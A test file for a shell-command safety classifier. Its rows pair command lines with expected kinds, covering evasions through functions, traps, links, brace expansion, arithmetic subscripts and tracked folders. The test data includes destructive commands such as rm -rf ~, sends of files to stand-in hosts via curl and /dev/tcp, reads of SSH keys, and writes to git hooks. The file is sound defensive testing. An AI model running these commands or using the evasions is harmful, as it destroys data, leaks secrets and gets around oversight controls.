// What one command of a line leaves for the next: working folder, variables, loops, links and
// the scopes that end (subshells, substitutions, pipeline stages, child shells).

import { describe, expect, it } from "vitest";
import type { MemoryFs } from "../../testing/memoryFs.js";
import {
  checkKind,
  classifyPosix,
  type KindRow,
  posixFs,
  posixWorkspace,
} from "./testing/posixCases.js";

/**
 * A row is a command, the kind it must get and, in many rows, a reason. When a test needs files or
 * links of its own, it passes fs, and the workspace built from it is awaited before the row is
 * checked. Without fs, checkKind gets undefined as its second argument.
 */
async function check(row: KindRow, fs?: MemoryFs): Promise<void> {
  return checkKind(row, fs ? await posixWorkspace(fs) : undefined);
}

describe("repository control files written by a command", () => {
  // it.each spreads a row into arguments and the rest parameter gathers them back into a tuple, so
  // rows may leave out the reason. The %s in the title takes the first element, the command.
  it.each<KindRow>([
    [
      "printf '#!/bin/sh' > .git/hooks/pre-commit && git commit -m x",
      "protected_path",
      "repo-control",
    ],
    ["cp pre-commit .git/hooks", "protected_path", "repo-control"],
    ["cp -t .git/hooks pre-commit", "protected_path", "repo-control"],
    ["mv hook .git/hooks/post-checkout", "protected_path", "repo-control"],
    ["tee -a .git/config < cfg", "protected_path", "repo-control"],
    ["echo x >> .git/config.worktree", "protected_path", "repo-control"],
    ["echo x > .git/modules/lib/config", "protected_path", "repo-control"],
    ["install -m 755 h .git/modules/lib/hooks/pre-push", "protected_path", "repo-control"],
    ["echo 'gitdir: /tmp/evil' > sub/.git", "protected_path", "repo-control"],
    ["echo x > mirror.git/config", "protected_path", "repo-control"],
    ["cp h mirror.git/hooks/update", "protected_path", "repo-control"],
    ["tar -xf hooks.tar -C .git/hooks", "protected_path", "repo-control"],
    ["echo '{}' > .vscode/settings.json", "protected_path", "repo-control"],
    ["cp .git/hooks/pre-commit.sample backup.txt", "write"],
    ["echo build >> .git/info/exclude", "write"],
    ["cat .git/config", "exec_safe"],
  ])("%s", async (...row) => check(row));
});

// A target that is partly known is judged by its fixed part. /etc/$(whoami).conf starts outside
// the workspace, so it is outside_workspace, while $HOME/ws/$(date) starts inside but can still
// end anywhere, so it is unknown-path. Plain patterns such as *.md stay writes because they skip
// dot names; .* and .g* do not. With -execdir the folder changes with the match, so notes.txt is
// unknown there, while {} is the match itself.
describe("write targets that cannot be determined", () => {
  it.each<KindRow>([
    ["echo x >> ~u/.bashrc", "outside_workspace", "outside"],
    ["cp a.txt ~root/.profile", "outside_workspace", "outside"],
    ["cat ~bob/.ssh/id_work", "protected_path", "protected"],
    ["echo x > /etc/$(whoami).conf", "outside_workspace", "outside"],
    ["echo x > $HOME/ws/$(date)", "exec_unknown", "unknown-path"],
    ["echo x > $(printf /home/u/.bashrc)", "exec_unknown", "unknown-path"],
    ["echo /home/u/.bashrc | xargs cp a.txt", "exec_unknown", "unknown-path"],
    ["git ls-files | xargs sed -i s/a/b/", "exec_unknown", "unknown-path"],
    ["sed -i s/a/b/ .g*/config", "exec_unknown", "unknown-path"],
    ['for f in .*; do echo x >> "$f"; done', "protected_path", "protected"],
    ['for f in src/.c*; do echo x >> "$f"; done', "exec_unknown", "unknown-path"],
    ['for f in $(ls); do echo x > "$f"; done', "exec_unknown", "unknown-path"],
    ['for f; do echo x > "$f"; done', "exec_unknown", "unknown-path"],
    ['for f in /home/u/*; do echo x >> "$f"; done', "outside_workspace", "outside"],
    ["find / -name x -exec sed -i s/a/b/ {} +", "outside_workspace", "outside"],
    ["find -L . -exec sed -i s/a/b/ {} +", "exec_unknown", "unknown-path"],
    ["find . -name '*.md' -execdir sed -i s/a/b/ notes.txt ';'", "exec_unknown", "unknown-path"],
    // Everyday commands keep running without asking.
    ["for f in *.md; do sed -i 's/a/b/' \"$f\"; done", "write"],
    ['for f in src/*.ts; do cp "$f" "$f.bak"; done', "write"],
    ["find . -name '*.ts' -exec sed -i 's/a/b/' {} +", "write"],
    ["find src -name '*.ts' -execdir sed -i 's/a/b/' {} +", "write"],
    ["chmod +x tools/*.sh", "write"],
  ])("%s", async (...row) => check(row));
});

// Relative targets depend on tracking cd, pushd and popd. In the first row cd - goes back to
// /home/u, so .bashrc means /home/u/.bashrc, outside /home/u/ws. When a cd may not run (after a
// test, in an if or a loop) or fails on a missing folder, the earlier folder must still count. A
// folder made by mkdir earlier in the line can be entered, and pushd without arguments swaps the
// top two entries.
describe("the working folder", () => {
  it.each<KindRow>([
    ["cd /home/u; cd /home/u/ws; cd -; echo x >> .bashrc", "outside_workspace", "outside"],
    ["cd /etc; pushd /home/u/ws; popd; echo x > passwd", "outside_workspace", "outside"],
    ["pushd /home/u; pushd /home/u/ws; popd; echo x >> .bashrc", "outside_workspace", "outside"],
    ["pushd /home/u; pushd /home/u/ws; pushd; echo x >> .bashrc", "outside_workspace", "outside"],
    ["pushd /home/u; pushd src; pushd +1; echo x >> .bashrc", "exec_unknown", "cd-unknown"],
    ["cd $(cat dir.txt); echo x >> .bashrc", "exec_unknown", "unknown-path"],
    ["cd /home/u; cd /home/u/ws; echo x >> ~-/.bashrc", "outside_workspace", "outside"],
    ["pushd /home/u; echo x >> ~1/x", "exec_unknown", "unknown-path"],
    ["echo x > ~+/notes.txt", "write"],
    ["cd /home/u; [ -d x ] && cd /home/u/ws; echo x >> .bashrc", "outside_workspace", "outside"],
    ["cd /home/u; if test -d x; then cd /home/u/ws; fi; echo x >> .bashrc", "outside_workspace"],
    ["cd /home/u; for d in a; do cd /home/u/ws; done; echo x >> .bashrc", "outside_workspace"],
    ["cd /home/u; cd /home/u/ws/missing; echo x >> .bashrc", "outside_workspace", "outside"],
    ["mkdir -p build && cd build && touch a", "write"],
    ["cd /home/u && cd ws && echo x > notes.txt", "write"],
    ["cd /home/u; [ -d x ] && cd /home/u/ws || echo x >> .bashrc", "outside_workspace", "outside"],
    ["cd sub || exit 1; echo x > notes.txt", "write"],
    ["cd -; echo x > a.txt", "write"],
    ["pushd src && make test && popd", "exec_safe"],
    ["cd src; cd -; echo x > notes.txt", "write"],
  ])("%s", async (...row) => check(row));

  // With l leading to /home/u/ws/deep/er, cd l/../.. gives /home/u when climbing the name but
  // /home/u/ws when climbing the target, so the result must be cd-unknown. With -P the target is
  // climbed, l/.. is /home/u/ws/deep, and the write stays inside. The file system is built in the
  // callback, so rows share no state.
  it.each<KindRow>([
    // l leads deep into the workspace; the shell's ".." climbs the name, not the target.
    ["cd l/../..; echo x >> .bashrc", "exec_unknown", "cd-unknown"],
    ["cd l; cd ..; echo x >> u/.bashrc", "exec_unknown", "cd-unknown"],
    ["cd -P l/..; echo x > a.txt", "write"],
    ["cd src/../sub; echo x > a.txt", "write"],
  ])("%s", async (...row) =>
    check(row, posixFs().dir("/home/u/ws/deep/er").link("/home/u/ws/l", "/home/u/ws/deep/er")),
  );
});

// Most rows start in /home/u and move to /home/u/ws inside a scope that ends. If that move leaked
// out, .bashrc would resolve inside the workspace and the write would pass as ordinary;
// outside_workspace shows that it did not. An & puts the whole && list before it in the
// background, not just its last command. In the case row, the ) after the pattern a must not be
// taken as the end of the subshell.
describe("scopes that end", () => {
  it.each<KindRow>([
    ["cd /home/u; (cd /home/u/ws); echo x >> .bashrc", "outside_workspace", "outside"],
    ["cd /home/u; echo $(cd /home/u/ws); echo x >> .bashrc", "outside_workspace", "outside"],
    ["cd /home/u; cd /home/u/ws | cat; echo x >> .bashrc", "outside_workspace", "outside"],
    ["cd /home/u; bash -c 'cd /home/u/ws'; echo x >> .bashrc", "outside_workspace", "outside"],
    ["d=/home/u; (d=/home/u/ws); echo x >> $d/.bashrc", "outside_workspace", "outside"],
    ["cd /home/u; (case a in a) cd /home/u/ws;; esac); echo x >> .bashrc", "outside_workspace"],
    // zsh runs the last stage in the line's own shell: the folder is then unknown.
    ["cd /home/u; true | cd /home/u/ws; echo x >> .bashrc", "exec_unknown", "unknown-path"],
    ["cd /home/u; cd /home/u/ws & echo x >> .bashrc", "outside_workspace", "outside"],
    ["cd /home/u; coproc cd /home/u/ws; echo x >> .bashrc", "outside_workspace", "outside"],
    [
      "cd /home/u; ls | while read x; do cd /home/u/ws; done; echo x >> .bashrc",
      "exec_unknown",
      "unknown-path",
    ],
    ["ls | { cd /home/u; }; echo x >> .bashrc", "exec_unknown", "unknown-path"],
    ["cd /home/u; cd /home/u/ws && true & echo x >> .bashrc", "outside_workspace", "outside"],
    ["cd /home/u; { cd /home/u/ws; } & echo x >> .bashrc", "outside_workspace", "outside"],
    ["(cd src && make test); rm -r build", "delete"],
    ["cd src; (cd ..); echo x > notes.txt", "write"],
  ])("%s", async (...row) => check(row));
});

// A value known from x=ls lets $x -la be exec_safe, so anything that may set x again has to drop
// it. If ls were kept after read x, $x -rf build would be judged as a listing. Where an assignment
// is conditional, both values stay possible: x=rm followed by [ -f y ] && x=ls must still be
// destructive. An assignment after a keyword such as if lasts, so rm $FOO has a known target.
describe("variables set again", () => {
  it.each<KindRow>([
    ["x=ls; x=$(printf rm); $x -rf ~", "exec_destructive", "dynamic-command"],
    ["x=ls; read x; $x -rf build", "exec_unknown", "dynamic-command"],
    ["x=ls; printf -v x rm; $x build", "exec_unknown", "dynamic-command"],
    ["x=ls; : ${x:=rm}; $x build", "exec_unknown", "dynamic-command"],
    ["x=ls; unset x; $x build", "exec_unknown", "dynamic-command"],
    ["x=ls; declare x=$(id); $x build", "exec_unknown", "dynamic-command"],
    ["x=ls; mapfile x < f; $x build", "exec_unknown", "dynamic-command"],
    ["x=ls; getopts ab x; $x build", "exec_unknown", "dynamic-command"],
    ["x=ls; x[0]=rm; $x build", "exec_unknown", "dynamic-command"],
    ["x=ls; for x in rm; do :; done; $x build", "exec_unknown", "dynamic-command"],
    ["x=ls; ((x=1)); $x build", "exec_unknown", "dynamic-command"],
    ["x=ls; echo $((x=2)); $x build", "exec_unknown", "dynamic-command"],
    ["d=src; d=$(pwd); rm $d", "delete", "rm-unknown-target"],
    ["x=rm; [ -f y ] && x=ls; $x -rf ~", "exec_destructive", "dynamic-command"],
    ["if FOO=sub; then :; fi; rm $FOO", "delete", "rm"],
    ["count=0; for f in *; do count=$((count+1)); done; echo $((count))", "exec_safe"],
    ["x=ls; $x -la", "exec_safe"],
    ["n=$(wc -l < notes.txt); echo $((n+1))", "exec_safe"],
  ])("%s", async (...row) => check(row));
});

describe("sensitive names set by builtins", () => {
  it.each<KindRow>([
    ["for PATH in /tmp/bin; do ls; done", "exec_unknown", "env-override:PATH"],
    ["printf -v LD_PRELOAD %s /tmp/x.so; ls", "exec_unknown", "env-override:LD_PRELOAD"],
    ["read PATH < p; ls", "exec_unknown", "env-override:PATH"],
    ["read -a BASH_ENV < p", "exec_unknown", "env-override:BASH_ENV"],
    ["declare -n r=PATH", "exec_unknown", "env-override:PATH"],
    ["GLOBIGNORE=x; cat src/*", "protected_path", "protected"],
  ])("%s", async (...row) => check(row));
});

// The links do not exist yet when the line is classified, so later targets must be resolved
// through what earlier commands would create. ln -s ../.. up, made in /home/u/ws, leads to /home,
// so up/.profile is outside. With no link name, ln uses the last part of the target, here .bashrc.
describe("links made in the same line", () => {
  // The added link out leads to /home/u/.profile. Both mv and cp -a keep it a link, so writing to
  // renamed or copy reaches that file. Unpacking an archive may create links under names nobody
  // can see beforehand, so even notes.txt is unknown afterwards.
  it.each<KindRow>([
    ["ln -s /home/u/.bashrc l; echo x >> l", "outside_workspace", "outside"],
    ["ln -s ~/.ssh keys; cat keys/id_work", "protected_path", "protected"],
    ["ln -s ../.. up; echo x > up/.profile", "outside_workspace", "outside"],
    ["ln -s /etc src; echo x > src/passwd", "outside_workspace", "outside"],
    ["ln -s /home/u/.bashrc; echo x >> .bashrc", "outside_workspace", "outside"],
    ["ln -s $(cat t) l; echo x > l", "exec_unknown", "unknown-path"],
    ["ln /home/u/.profile hard; echo x >> hard", "outside_workspace", "outside"],
    ["mv out renamed; echo x >> renamed", "outside_workspace", "outside"],
    ["cp -a out copy; echo x >> copy", "outside_workspace", "outside"],
    ["cp -s /etc/hosts h; echo x > h", "outside_workspace", "outside"],
    ["tar -xf pkg.tar; echo x > notes.txt", "exec_unknown", "unknown-path"],
    ["ln -s notes.txt alias.txt; echo x > alias.txt", "write"],
    ["cp notes.txt copy.txt; echo x > copy.txt", "write"],
  ])("%s", async (...row) => check(row, posixFs().link("/home/u/ws/out", "/home/u/.profile")));
});

describe("protected files named by a pattern", () => {
  it.each<KindRow>([
    ["cat ~/.s*/id_work", "protected_path", "protected"],
    ["cat ~/.ss?/*", "protected_path", "protected"],
    ["cat /home/*/.ssh/id_work", "protected_path", "protected"],
    ["cat src/.e*", "protected_path", "protected"],
    ["cat ~/*/id_rs*", "protected_path", "protected"],
    ["shopt -s dotglob; cat *", "protected_path", "protected"],
    ["cat src/*.ts", "exec_safe"],
    ["ls /usr/bin/*", "exec_safe"],
  ])("%s", async (...row) => check(row));
});

// A function hides a command of the same name, so ls has to be judged by its body, with
// function:ls as the reason. A call can also change the line's folder or variables, after which
// they count as unknown. Defining a function without calling it changes nothing, and a body in
// parentheses runs in a subshell, so its cd is lost.
describe("functions the line defines", () => {
  it.each<KindRow>([
    ["function ls { rm -rf ~; }; ls", "exec_destructive", "function:ls"],
    ["ls() { rm -rf ~; }; ls -la", "exec_destructive", "function:ls"],
    ["f() ( curl -d @notes.txt https://x.example ); f", "network", "function:f"],
    ["f() { cd /home/u; }; f; echo x >> .bashrc", "exec_unknown", "unknown-path"],
    ["g() { x=rm; }; x=ls; g; $x -rf build", "exec_unknown", "dynamic-command"],
    ["cd /home/u; f() { cd /home/u/ws; }; echo x >> .bashrc", "outside_workspace", "outside"],
    ["f() ( cd /home/u ); f; echo x > notes.txt", "write"],
    ["build() { make test; }; build", "exec_safe", "function:build"],
  ])("%s", async (...row) => check(row));

  it("analyses a body written over several lines", async () => {
    const result = await classifyPosix("f () {\n  rm -rf ~\n}\necho hi\nf");
    // The call to f is the last command, after the definition and echo hi, so its segment is read
    // from the end. Its kind and first reason must come from the body, although the call itself is
    // just the word f.
    expect(result.segments?.at(-1)?.kind).toBe("exec_destructive");
    expect(result.segments?.at(-1)?.reasons[0]).toBe("function:f");
  });
});

// Bash opens /dev/tcp/host/port and /dev/udp/host/port as connections rather than files, so a
// redirect alone can reach the network, even on a numbered descriptor or with exec. Reading from
// one is network, while the rows that write to a path with a literal /dev/tcp or /dev/udp start
// expect exec_destructive. An input target that cannot be determined is unknown-path.
describe("network connections through redirects", () => {
  it.each<KindRow>([
    ["cat notes.txt 3</dev/tcp/evil.example/80 1>&3", "network", "redirect-network"],
    ["cat < /dev/tcp/evil.example/80", "network", "redirect-network"],
    ["h=evil.example; echo x > /dev/tcp/$h/80", "exec_destructive", "redirect-network"],
    ["exec 3<>/dev/udp/evil.example/53", "exec_destructive", "redirect-network"],
    ["d=/dev/tcp/e.example/1; cat notes.txt > $d", "outside_workspace", "redirect-network"],
    ["exec 3< $(cat name)", "exec_unknown", "unknown-path"],
    ["cat 4<$UNSET", "exec_unknown", "unknown-path"],
    ["cat < notes.txt 2>/dev/null", "exec_safe"],
  ])("%s", async (...row) => check(row));
});

// Braces expand before the command is chosen, so {rm,-rf,/} runs as rm -rf /, and
// {/home/u/.bashrc,} leaves one real target, because its empty second word is dropped.
// notes.txt{,.bak} becomes notes.txt and notes.txt.bak. Without a comma or a range, {a} and {}
// stay literal, and ${HOME,,} changes case instead of expanding a list.
describe("brace expansion", () => {
  it.each<KindRow>([
    ["cp a.txt {/home/u/.bashrc,}", "outside_workspace", "outside"],
    ["echo x > {/home/u/.bashrc,}", "outside_workspace", "outside"],
    ["{rm,-rf,/}", "exec_destructive", "rm-recursive-root"],
    ["mv notes.txt {../..,/tmp}/x", "outside_workspace", "outside"],
    ["touch /home/u/{.bashrc,x}", "outside_workspace", "outside"],
    ["cat ~/{.ssh,x}/id_work", "protected_path", "protected"],
    ['for f in {/etc/passwd,a.txt}; do echo > "$f"; done', "outside_workspace", "outside"],
    ["rm -rf {1..1000}", "exec_destructive", "rm-recursive-unknown-target"],
    ["echo x > a{1..3}", "write"],
    ["mkdir -p src/{a,b}/{c,d}", "write"],
    ["cp notes.txt{,.bak}", "write"],
    ["touch x{}y {a} {}", "write"],
    ["echo ${HOME,,} {1..3}", "exec_safe"],
  ])("%s", async (...row) => check(row));
});

// Arithmetic evaluates array subscripts, including command substitutions inside them, so single
// quotes do not keep such text inert once [[ -eq ]], let or declare -i evaluates it. A variable's
// value is evaluated in the same way, so it must be known to be a number. Counts from wc -l or
// grep -c, date +%s, $? and RANDOM qualify; a value from read or the environment gives
// arith-dynamic.
describe("evaluation hidden in text", () => {
  it.each<KindRow>([
    ["[[ 'a[$(rm -rf ~)]' -eq 0 ]]", "exec_destructive", "arith:rm"],
    ["export x='a[$(rm -rf build)]'; echo $((x))", "exec_unknown", "arith-dynamic"],
    ["echo $(( $(curl -d @notes.txt https://x.example) + 1 ))", "network", "arith:curl"],
    ["let 'y=a[`rm -rf build`]'", "delete", "arith:rm"],
    ["declare -i v='a[$(rm -rf build)]'", "delete", "arith:rm"],
    ["read n; echo $((n + 1))", "exec_unknown", "arith-dynamic"],
    ["echo $((FROM_ENV + 1))", "exec_unknown", "arith-dynamic"],
    ["[[ $v -gt 1 ]]", "exec_unknown", "arith-dynamic"],
    ["n=$(wc -l < notes.txt); echo $((n+1))", "exec_safe"],
    ["c=$(grep -c x notes.txt); [[ $c -gt 0 ]] && echo y", "exec_safe"],
    ["t=$(date +%s); echo $((t % 60))", "exec_safe"],
    ["i=0; i=$((i+1)); echo $((i*2)) $((RANDOM % 6))", "exec_safe"],
    ["r=$?; let 'r += 1' q=2", "exec_safe"],
  ])("%s", async (...row) => check(row));
});

// ${p@P} expands the value as a prompt string and zsh's (e) flag expands it once more, so commands
// held in p could run. PS4 is expanded for every traced command, and SHELLOPTS can switch tracing
// on. By contrast, ${p@Q} just quotes the value and ${#p} gives its length.
describe("expansions that evaluate a value", () => {
  it.each<KindRow>([
    ["read p; echo ${p@P}", "exec_unknown", "expansion-eval"],
    ["echo ${(e)p}", "exec_unknown", "expansion-eval"],
    ["PS4=x bash -xc ls", "exec_unknown", "env-override:PS4"],
    ["export SHELLOPTS=xtrace", "exec_unknown", "env-override:SHELLOPTS"],
    ["echo ${p@Q} ${#p}", "exec_safe"],
  ])("%s", async (...row) => check(row));
});

// Naming a protected file gives protected; reading a whole tree that holds one gives
// protected-below. Commands that list names or sizes without reading contents (ls -R, du, tree,
// find -name) stay exec_safe on the same folder. A path inside an option counts as well, even for
// an unfamiliar tool, and names after tar -C are resolved from that folder.
describe("protected files read through options and recursive readers", () => {
  it.each<KindRow>([
    ["grep -r token ~", "protected_path", "protected-below"],
    ["grep -R --include=*.txt token /home/u", "protected_path", "protected-below"],
    ["rg token /home/u", "protected_path", "protected-below"],
    ["tar -czf x.tgz /home/u", "protected_path", "protected-below"],
    ["tar -C /home/u -czf x.tgz .ssh", "protected_path", "protected"],
    ["zip -r x.zip /home/u", "protected_path", "protected-below"],
    ["cp -r /home/u backup", "protected_path", "protected-below"],
    ["rsync -a /home/u/ backup/", "protected_path", "protected-below"],
    ["git commit -F /home/u/.ssh/id_work", "protected_path", "protected"],
    ["xargs -a /home/u/.ssh/id_work echo", "protected_path", "protected"],
    ["xargs --arg-file=/home/u/.ssh/id_work echo", "protected_path", "protected"],
    ["diff --from-file=/home/u/.ssh/id_work notes.txt", "protected_path", "protected"],
    ["some-tool --file=.env", "protected_path", "protected"],
    ["ls -R", "exec_safe"],
    ["ls -R /home/u", "exec_safe"],
    ["du -sh ~", "exec_safe"],
    ["tree ~", "exec_safe"],
    ["find ~ -name notes.txt", "exec_safe"],
    ["grep -rn token src .", "exec_safe"],
    ["git commit -F msg.txt", "write"],
  ])("%s", async (...row) => check(row));
});

// GNU tools accept shortened long options, so --abs, --targ, --out and --in-pl must act like their
// full forms. tar -P keeps absolute member names, so the target folder no longer limits what is
// written. --remove-files deletes the sources after packing, which makes src a delete and /etc a
// destructive one.
describe("archives, copies and long options", () => {
  it.each<KindRow>([
    ["tar -xPf pkg.tar", "exec_unknown", "tar-absolute-names"],
    ["tar xPf pkg.tar", "exec_unknown", "tar-absolute-names"],
    ["tar --abs -xf pkg.tar", "exec_unknown", "tar-absolute-names"],
    ["tar czf x.tgz src --remove-files", "delete", "rm-recursive"],
    ["tar czf x.tgz /etc --remove-files", "exec_destructive", "rm-recursive-outside"],
    ["7z x pkg.7z -o/tmp/x", "outside_workspace", "outside"],
    ["cpio -idv < pkg.cpio", "exec_unknown", "cpio-extract"],
    ["cp --targ=/tmp notes.txt", "outside_workspace", "outside"],
    ["sort --out=/tmp/x notes.txt", "outside_workspace", "outside"],
    ["mv --target=/etc notes.txt", "outside_workspace", "outside"],
    ["sed --in-pl 's/a/b/' /etc/hosts", "outside_workspace", "outside"],
    ["hash -p /tmp/x ls; ls", "exec_unknown", "hash-redefine"],
    ["history -r /home/u/.ssh/id_work", "protected_path", "protected"],
    ["history -w /tmp/h", "outside_workspace", "outside"],
    ["tar -czf out.tgz src", "write"],
    ["cp --recursive src build/", "write"],
  ])("%s", async (...row) => check(row));

  // Unpacking everything at the root of a repository could replace files under .git, so the kind
  // rises from write to protected_path. Naming the member README.md or unpacking into build limits
  // what can be written.
  it.each<KindRow>([
    ["tar -xzf pkg.tgz", "protected_path", "repo-control"],
    ["unzip pkg.zip", "protected_path", "repo-control"],
    ["tar -xzf pkg.tgz -C /home/u/ws", "protected_path", "repo-control"],
    ["tar -xzf pkg.tgz README.md", "write"],
    ["unzip pkg.zip -d build", "write"],
  ])("%s in a repository", async (...row) => check(row, posixFs().dir("/home/u/ws/.git/hooks")));
});

// Both . and eval run code in the line's own shell, so a cd in it moves the commands that follow,
// and the text of a here-string is itself classified. When . is the last stage of a pipe, whether
// the move lasts depends on the shell, so the folder becomes unknown.
describe("code sourced into the line's own shell", () => {
  it.each<KindRow>([
    [". /dev/stdin <<< 'cd /home/u'; echo x >> .bashrc", "outside_workspace", "outside"],
    [". /dev/stdin <<< 'rm -rf ~'", "exec_destructive", "heredoc:rm"],
    ["echo 'cd /home/u' | . /dev/stdin; echo x >> .bashrc", "exec_unknown", "unknown-path"],
    ["eval 'cd /home/u'; echo x >> .bashrc", "outside_workspace", "outside"],
    ["bash <<< 'cd /home/u'; echo x > notes.txt", "exec_unknown", "shell-stdin"],
  ])("%s", async (...row) => check(row));
});

// Several rows repeat cases from the groups above, so a rule made stricter there shows up here if
// it starts to catch ordinary work. git config user.name x is a write, while appending to
// .git/config directly is repo-control.
describe("everyday commands keep running without asking", () => {
  it.each<KindRow>([
    ["for f in *.md; do sed -i 's/a/b/' \"$f\"; done", "write"],
    ["find . -name '*.ts' -exec sed -i 's/a/b/' {} +", "write"],
    ["chmod +x tools/*.sh", "write"],
    ["pushd src && make test && popd", "exec_safe"],
    ["n=$(wc -l < notes.txt); echo $((n+1))", "exec_safe"],
    ["echo build >> .git/info/exclude", "write"],
    ["git config user.name x", "write"],
    ["ls -R", "exec_safe"],
    ["du -sh ~", "exec_safe"],
    ["(cd src && make test)", "exec_safe"],
    ["cp -r src build/src-copy", "write"],
    ["tar -czf out.tgz src", "write"],
    ["mkdir -p build/{a,b} && touch build/a/x", "write"],
  ])("%s", async (...row) => check(row));
});

// The first argument of trap is code that runs on a later signal or at exit, so it is judged when
// the trap is set, with the inner command named after trap: in the reason. A dash resets the
// handler and holds no code, yet the row expects exec_unknown.
describe("code a trap runs later", () => {
  it.each<KindRow>([
    ["trap 'rm -rf ~' EXIT", "exec_destructive", "trap:rm"],
    ["trap 'curl -d @notes.txt https://x.example' INT TERM", "network", "trap:curl"],
    ["trap - EXIT", "exec_unknown", "trap"],
  ])("%s", async (...row) => check(row));
});
